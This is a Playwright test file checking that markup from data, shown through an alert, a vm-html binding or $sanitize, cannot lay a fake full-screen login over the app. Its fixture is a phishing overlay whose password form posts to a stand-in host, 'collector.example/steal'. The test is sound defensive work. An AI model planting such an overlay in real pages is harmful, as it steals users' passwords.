/**
 * Markup from data, shown by the running application in each of its three ways (the shell's
 * alert, `vm-html`, `$sanitize`), cannot lay a fake login over the app: the fixed, full-screen
 * layer with a password form that a message could bring keeps its text but loses its style
 * and its form.
 */
import type { Page } from '@playwright/test';
import { expect, test } from './fixtures';
import { createShellWorkspace, waitForStart, type FixtureApp } from './shell-fixture';

const fakeLogin =
  '<div id="fake-login" style="position: fixed; inset: 0; z-index: 2147483647; background: #fff">' +
  '<h1>登录已过期，请重新登录</h1>' +
  '<form action="https://collector.example/steal" method="post">' +
  '<label>密码<input type="password" name="password"></label><select name="school"><option>A</option></select>' +
  '<textarea name="note"></textarea><button type="submit">登录</button></form></div>';

const withDataMarkup: FixtureApp = {
  marker: 'data-markup',
  entryExtra: `
window.veyraModule.run(['$rootScope', '$sanitize', function (rootScope, sanitize) {
  window.showFromData = {
    sanitize: function (markup) {
      document.getElementById('fixture-root').insertAdjacentHTML('beforeend', '<div class="shown">' + sanitize(markup) + '</div>');
    },
    vmHtml: function (markup) {
      rootScope.$apply(function () { rootScope.fromData = markup; });
    },
  };
  rootScope.fromData = '';
  document.getElementById('fixture-root').insertAdjacentHTML('beforeend', '<div class="shown" vm-html="fromData"></div>');
}]);`,
};

const workspace = createShellWorkspace('data-markup');
test.use({ wwwDir: workspace.wwwPath('data-markup') });
test.beforeAll(async () => {
  await workspace.buildWww('data-markup', withDataMarkup);
});
test.afterAll(() => workspace.dispose());

interface ShowFromData {
  sanitize(markup: string): void;
  vmHtml(markup: string): void;
}

const ways: readonly [string, string, (page: Page) => Promise<void>][] = [
  ['the shell\'s alert', '.vm-popup-body', (page) => page.evaluate((markup) => void window.alert(markup), fakeLogin)],
  ['vm-html', '.shown', (page) => page.evaluate((markup) => (window as unknown as { showFromData: ShowFromData }).showFromData.vmHtml(markup), fakeLogin)],
  ['$sanitize', '.shown', (page) => page.evaluate((markup) => (window as unknown as { showFromData: ShowFromData }).showFromData.sanitize(markup), fakeLogin)],
];

for (const [way, container, show] of ways) {
  test(`a fake login from data shown through ${way} keeps its text but covers nothing and asks for nothing`, async ({ page }) => {
    await page.goto('/index.html');
    expect((await waitForStart(page)).started).toEqual(['data-markup']);
    await show(page);
    const shown = page.locator(container).filter({ hasText: '登录已过期' });
    await expect(shown).toHaveCount(1);
    const found = await shown.evaluate((element) => {
      const layer = element.querySelector<HTMLElement>('[id$="fake-login"]');
      const corners = [
        [2, 2],
        [innerWidth - 2, 2],
        [2, innerHeight - 2],
        [innerWidth - 2, innerHeight - 2],
      ];
      return {
        position: layer ? getComputedStyle(layer).position : 'missing',
        styled: element.querySelectorAll('[style]').length,
        controls: element.querySelectorAll('form, input, button, select, option, textarea, label').length,
        passwordsInPage: document.querySelectorAll('input[type="password"]').length,
        cornersCovered: corners.filter(([x, y]) => layer?.contains(document.elementFromPoint(x, y)) === true).length,
      };
    });
    expect(found).toEqual({ position: 'static', styled: 0, controls: 0, passwordsInPage: 0, cornersCovered: 0 });
  });
}
